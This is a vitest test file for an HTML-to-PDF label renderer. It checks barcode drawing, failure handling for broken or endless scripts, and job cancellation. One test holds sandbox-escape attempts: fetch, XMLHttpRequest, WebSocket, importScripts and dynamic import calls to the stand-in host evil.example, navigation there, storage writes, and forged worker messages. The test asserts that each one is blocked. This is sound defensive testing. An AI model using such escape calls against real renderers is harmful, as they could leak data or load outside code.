import { describe, expect, it } from "vitest";
import { type HttpRequest, type HttpResponse, RecordingHttp } from "./http";
import { LABEL_DPI, LABEL_PAGE, webHtmlToPdf, webPdfRaster } from "./label";
import { resolveSrcset } from "./labelBase";
import { SCRIPT_LIMITS } from "./labelScripts";
import { labelSource } from "./labelSource";

const ASSETS = "https://assets.example";
type Served = Record<string, { type: string; body: string }>;
function assetServer(served: Served = {}) {
  return new RecordingHttp((req: HttpRequest): HttpResponse => {
    const found = served[req.url];
    if (!found) return { status: 404, contentType: "text/plain", body: new Uint8Array() };
    return { status: 200, contentType: found.type, body: new TextEncoder().encode(found.body) };
  });
}

const mm = LABEL_DPI / 25.4;
// Where a page's content starts, as the web view's print places it.
const TOP = (3.04 * LABEL_DPI) / 96;

interface Page {
  // The share of dark pixels in a box given in millimetres from the content's top left corner.
  dark(x0: number, y0: number, x1: number, y1: number): number;
}

async function render(html: string, http = assetServer()): Promise<Page[]> {
  const pdf = await webHtmlToPdf(http).convert(html, LABEL_PAGE);
  const pages: Page[] = [];
  for await (const page of webPdfRaster.raster(pdf, LABEL_DPI)) {
    const png = await page.toPng();
    if (!png) continue;
    const bitmap = await createImageBitmap(new Blob([png.slice()], { type: "image/png" }));
    const canvas = new OffscreenCanvas(bitmap.width, bitmap.height);
    const ctx = canvas.getContext("2d") as OffscreenCanvasRenderingContext2D;
    ctx.drawImage(bitmap, 0, 0);
    const { data, width } = ctx.getImageData(0, 0, bitmap.width, bitmap.height);
    pages.push({
      dark(x0, y0, x1, y1) {
        const [a, b, c, d] = [x0 * mm, TOP + y0 * mm, x1 * mm, TOP + y1 * mm].map(Math.round) as number[];
        let n = 0;
        for (let y = b ?? 0; y < (d ?? 0); y++)
          for (let x = a ?? 0; x < (c ?? 0); x++) if ((data[(y * width + x) * 4] ?? 255) < 100) n++;
        return n / (((c ?? 0) - (a ?? 0)) * ((d ?? 0) - (b ?? 0)));
      },
    });
  }
  return pages;
}

// A row of the label, 10 mm apart, for what one way of drawing puts there.
const row = (n: number, inner = "") =>
  `<div id="r${n}" style="position:absolute;left:5mm;top:${n * 10}mm;width:40mm;height:8mm">${inner}</div>`;
// A black box filling a row, drawn by a script as an element.
const fill = (n: number) =>
  `document.getElementById("r${n}").innerHTML = '<div style="width:40mm;height:8mm;background:#000"></div>';`;
const rowDrawn = (page: Page | undefined, n: number) => page?.dark(6, n * 10 + 1, 44, n * 10 + 7) ?? 0;

describe("the label page's own scripts", () => {
  // Bars of a barcode, drawn into an SVG picture and into a canvas, by a script file and by
  // inline scripts, at each step of the page's load.
  const BARS = [4, 2, 1, 3, 2, 2, 1, 4, 3, 1];
  const page = `<!DOCTYPE html><html><head><meta charset="utf-8">
<script src="${ASSETS}/bars.js"></script>
</head><body style="margin:0" onload="${fill(5).replaceAll('"', "&quot;")}">
${[0, 1, 2, 3, 4, 5, 6, 7, 8, 9, 10, 11].map((n) => row(n, n === 1 ? '<canvas id="c" width="151" height="30"></canvas>' : "")).join("")}
<script>
  // A function of the script file, and the page's load as a browser runs it.
  svgBars(document.getElementById("r0"), ${JSON.stringify(BARS)});
  var ctx = document.getElementById("c").getContext("2d");
  canvasBars(ctx, ${JSON.stringify(BARS)});
  document.addEventListener("DOMContentLoaded", function () { ${fill(3)} });
  window.addEventListener("load", function () {
    setTimeout(function () { ${fill(4)} }, 20);
    requestAnimationFrame(function () { ${fill(6)} });
  });
  // A canvas made by the script, taken as a picture.
  var off = document.createElement("canvas");
  off.width = 40; off.height = 10;
  off.getContext("2d").fillRect(0, 0, 40, 10);
  var img = new Image();
  img.src = off.toDataURL("image/png");
  img.style.cssText = "width:40mm;height:8mm;display:block";
  document.getElementById("r7").appendChild(img);
  // A picture the script waits for.
  var pic = new Image();
  pic.onload = function () { ${fill(10)} };
  pic.src = off.toDataURL();
</script>
<script>document.write('<div id="w" style="position:absolute;left:5mm;top:20mm;width:40mm;height:8mm;background:#000"></div>');</script>
<script defer src="${ASSETS}/later.js"></script>
<script>const target = "r9"; class Painter { fill(id) { document.getElementById(id).innerHTML = '<div style="width:40mm;height:8mm;background:#000"></div>'; } }</script>
<script>new Painter().fill(target);</script>
</body></html>`;
  const served: Served = {
    [`${ASSETS}/bars.js`]: {
      type: "text/javascript",
      body: `function svgBars(into, widths) {
        var ns = "http://www.w3.org/2000/svg", svg = document.createElementNS(ns, "svg"), x = 0;
        svg.setAttribute("viewBox", "0 0 30 1");
        svg.setAttribute("preserveAspectRatio", "none");
        svg.setAttribute("style", "display:block;width:30mm;height:8mm");
        widths.forEach(function (w, i) {
          if (i % 2 === 0) {
            var r = document.createElementNS(ns, "rect");
            r.setAttribute("x", x); r.setAttribute("width", w); r.setAttribute("height", 1);
            svg.appendChild(r);
          }
          x += w;
        });
        into.appendChild(svg);
      }
      function canvasBars(ctx, widths) {
        var x = 0;
        widths.forEach(function (w, i) { if (i % 2 === 0) ctx.fillRect(x * 5, 0, w * 5, 30); x += w; });
      }`,
    },
    [`${ASSETS}/later.js`]: { type: "application/javascript; charset=utf-8", body: fill(8) },
  };

  it("prints what they draw: SVG and canvas bars, elements at each step of the load, written markup, pictures waited for, names shared between scripts", async () => {
    const http = assetServer(served);
    const [label] = await render(page, http);
    // The bars and the spaces between them, each where it is in the SVG picture (1 mm a module)
    // and the canvas (5 px a module, 1 px a CSS pixel).
    let at = 0;
    for (const [i, w] of BARS.entries()) {
      const svg = label?.dark(5 + at + 0.25, 1, 5 + at + w - 0.25, 7) ?? -1;
      const canvas = label?.dark(5 + (at * 5 + 1) / 3.78, 11, 5 + ((at + w) * 5 - 1) / 3.78, 17) ?? -1;
      expect([i, svg, canvas]).toEqual([i, i % 2 === 0 ? 1 : 0, i % 2 === 0 ? 1 : 0]);
      at += w;
    }
    // Top-level names of one script, declared with const and class too, are seen by the next.
    for (const n of [2, 3, 4, 5, 6, 7, 8, 9, 10]) expect([n, rowDrawn(label, n)]).toEqual([n, 1]);
    expect(rowDrawn(label, 11)).toBe(0);
    expect(http.requests.map((r) => r.url).sort()).toEqual([`${ASSETS}/bars.js`, `${ASSETS}/later.js`]);
    for (const r of http.requests) expect(r).toMatchObject({ method: "GET", read: "bytes", anonymous: true });
  });

  it("still prints what the others draw when one throws, waits forever, never ends or does not parse, and the app's page stays responsive", async () => {
    let longest = 0;
    let last = performance.now();
    const ticks = setInterval(() => {
      const now = performance.now();
      longest = Math.max(longest, now - last);
      last = now;
    }, 10);
    const [label] =
      await render(`<!DOCTYPE html><body style="margin:0">${[0, 1, 2, 3, 4].map((n) => row(n)).join("")}
<script>${fill(0)}</script>
<script>null.boom();</script>
<script>new Promise(function () {}).then(function () { ${fill(4)} });</script>
<script>${fill(1)} (</script>
<script>while (true) {}</script>
<script>${fill(2)}</script>
<script>setTimeout(function () { ${fill(3)} }, 0);</script>
</body>`).finally(() => clearInterval(ticks));
    expect([0, 1, 2, 3, 4].map((n) => rowDrawn(label, n))).toEqual([1, 0, 1, 1, 0]);
    // The page kept taking its timers while the script ran on: never held for the time it was given.
    expect(longest).toBeLessThan(SCRIPT_LIMITS.runMs);
  });

  it("stop with the job: a job that ends while a script runs on ends its worker and goes no further", async () => {
    const http = assetServer();
    const job = new AbortController();
    const made = new Set<Worker>();
    const ended = new Set<Worker>();
    const Made = window.Worker;
    window.Worker = class extends Made {
      constructor(url: string | URL, options?: WorkerOptions) {
        super(url, options);
        made.add(this);
      }
      override terminate() {
        ended.add(this);
        super.terminate();
      }
    };
    try {
      const copy = labelSource(
        `<!DOCTYPE html><body>${row(0)}<script>while (true) {}</script></body>`,
        http,
        540,
        undefined,
        job.signal,
      );
      // Ended once the page's own run has started.
      await expect.poll(() => made.size).toBeGreaterThanOrEqual(2);
      job.abort(new Error("session ended"));
      await expect(copy).rejects.toThrow("session ended");
      expect([...made].every((w) => ended.has(w))).toBe(true);
    } finally {
      window.Worker = Made;
    }
  });

  it("prints what was drawn when a timer never ends", async () => {
    const [label] = await render(`<!DOCTYPE html><body style="margin:0">${row(0)}${row(1)}
<script>${fill(0)} setTimeout(function () { ${fill(1)} for (;;) {} }, 0);</script></body>`);
    expect(rowDrawn(label, 0)).toBe(1);
  });

  it("reach nothing: no request, no storage, no channel back, no navigation, no dialog", async () => {
    const alerts: string[] = [];
    const { alert, confirm, open } = window;
    window.alert = (m) => void alerts.push(`alert ${m}`);
    window.confirm = (m) => alerts.push(`confirm ${m}`) > 0;
    window.open = (u) => {
      alerts.push(`open ${u}`);
      return null;
    };
    const title = document.title;
    const stored = localStorage.length;
    const http = assetServer({ [`${ASSETS}/x.js`]: { type: "text/javascript", body: "" } });
    const ways = [
      "fetch",
      "XMLHttpRequest",
      "WebSocket",
      "WebTransport",
      "EventSource",
      "importScripts",
      "Worker",
      "SharedWorker",
      "indexedDB",
      "caches",
      "BroadcastChannel",
      "FontFace",
      "postMessage",
    ];
    try {
      const source = await labelSource(
        `<!DOCTYPE html><title>t</title><body><p id="out"></p>${row(0)}
<script>
  var out = document.getElementById("out"), reach = [];
  for (var n of ${JSON.stringify(ways)})
    for (var o = self; o; o = Object.getPrototypeOf(o)) if (Object.prototype.hasOwnProperty.call(o, n)) reach.push(n);
  if (typeof navigator.storage !== "undefined" || typeof navigator.locks !== "undefined") reach.push("navigator");
  if (typeof fonts !== "undefined") reach.push("fonts");
  out.setAttribute("data-reach", reach.join(" "));
  localStorage.setItem("label-page", "1");
  document.cookie = "label=1";
  parent.document.title = "changed";
  alert("a"); confirm("b"); prompt("c"); print(); open("https://evil.example/");
  location.href = "https://evil.example/"; location.assign("https://evil.example/");
  history.pushState(null, "", "/elsewhere");
</script>
<script>fetch("https://evil.example/f");</script>
<script>var x = new XMLHttpRequest(); x.open("GET", "https://evil.example/x"); x.send();</script>
<script>importScripts("https://evil.example/i.js");</script>
<script>import("https://evil.example/m.js"); ${fill(0)}</script>
<script>new WebSocket("wss://evil.example/");</script>
<script>indexedDB.open("label");</script>
<script>DedicatedWorkerGlobalScope.prototype.postMessage.call(self, { html: "<body>forged</body>", pictures: [], done: true });</script>
<script>self.postMessage({ html: "<body>forged</body>", pictures: [], done: true });</script>
<script src="${ASSETS}/x.js"></script>
</body>`,
        http,
        540,
      );
      const doc = new DOMParser().parseFromString(source, "text/html");
      expect(doc.getElementById("out")?.getAttribute("data-reach")).toBe("");
      expect(doc.title).toBe("changed");
      expect(source).not.toContain("forged");
      // The script holding an import never ran.
      expect(doc.getElementById("r0")?.innerHTML).toBe("");
      expect(alerts).toEqual([]);
      expect(document.title).toBe(title);
      expect(localStorage.length).toBe(stored);
      expect(document.cookie).not.toContain("label=1");
      expect(http.requests.map((r) => r.url)).toEqual([`${ASSETS}/x.js`]);
      expect(location.href).not.toContain("evil");
    } finally {
      Object.assign(window, { alert, confirm, open });
    }
  });

  it("leave a page without scripts as it was, and make no worker for one", async () => {
    const html = `<!DOCTYPE html><body><p>وصل</p><script type="application/ld+json">{"a":1}</script></body>`;
    const source = await labelSource(html, assetServer(), 540);
    expect(new DOMParser().parseFromString(source, "text/html").body.innerHTML).toBe("<p>وصل</p>");
  });
});

describe("the label page's own base", () => {
  const served: Served = {
    [`${ASSETS}/labels/logo.svg`]: {
      type: "image/svg+xml",
      body: '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 1 1" preserveAspectRatio="none"><rect width="1" height="1"/></svg>',
    },
    [`${ASSETS}/labels/css/label.css`]: {
      type: "text/css",
      body: ".sheet { height: 8mm; background: url(../logo.svg) 0 0 / 100% 100%; }",
    },
    [`${ASSETS}/labels/draw.js`]: { type: "text/javascript", body: fill(3) },
  };
  const page = (base: string) => `<!DOCTYPE html><html><head><base href="${base}">
<link rel="stylesheet" href="css/label.css"><script src="draw.js"></script>
<style>.inline { height: 8mm; background: url("logo.svg") 0 0 / 100% 100%; }</style>
</head><body style="margin:0">${row(0, '<img src="logo.svg" style="width:40mm;height:8mm;display:block">')}
${row(1, '<div class="sheet"></div>')}${row(2, '<div class="inline"></div>')}${row(3)}
${row(4, '<img srcset="logo.svg 3x" style="width:40mm;height:8mm;display:block">')}
</body></html>`;

  it("gives the page's relative links its absolute address, as a browser does", async () => {
    const http = assetServer(served);
    const [label] = await render(page(`${ASSETS}/labels/`), http);
    expect([0, 1, 2, 3, 4].map((n) => rowDrawn(label, n))).toEqual([1, 1, 1, 1, 1]);
  });

  it.each([
    ["a relative base", "/labels/"],
    ["a base of another scheme", "file:///labels/"],
  ])("leaves relative links leading nowhere with %s", async (_name, base) => {
    const http = assetServer(served);
    const [label] = await render(page(base), http);
    expect(label && [0, 1, 2, 3].map((n) => rowDrawn(label, n))).toEqual([0, 0, 0, 0]);
    expect(http.requests.filter((r) => r.url.includes("/labels/"))).toEqual([]);
  });

  it.each([
    ["a.png 1x, b.png 2x", "https://h.example/d/a.png 1x, https://h.example/d/b.png 2x"],
    ["a.png 1x,b.png 2x", "https://h.example/d/a.png 1x, https://h.example/d/b.png 2x"],
    ["a.png, b.png 2x", "https://h.example/d/a.png, https://h.example/d/b.png 2x"],
    [
      "data:image/png;base64,AAAA 1x, /c.png 300w",
      "data:image/png;base64,AAAA 1x, https://h.example/c.png 300w",
    ],
  ])("reads the srcset %s against the base", (list, resolved) => {
    expect(resolveSrcset(list, "https://h.example/d/")).toBe(resolved);
  });
});
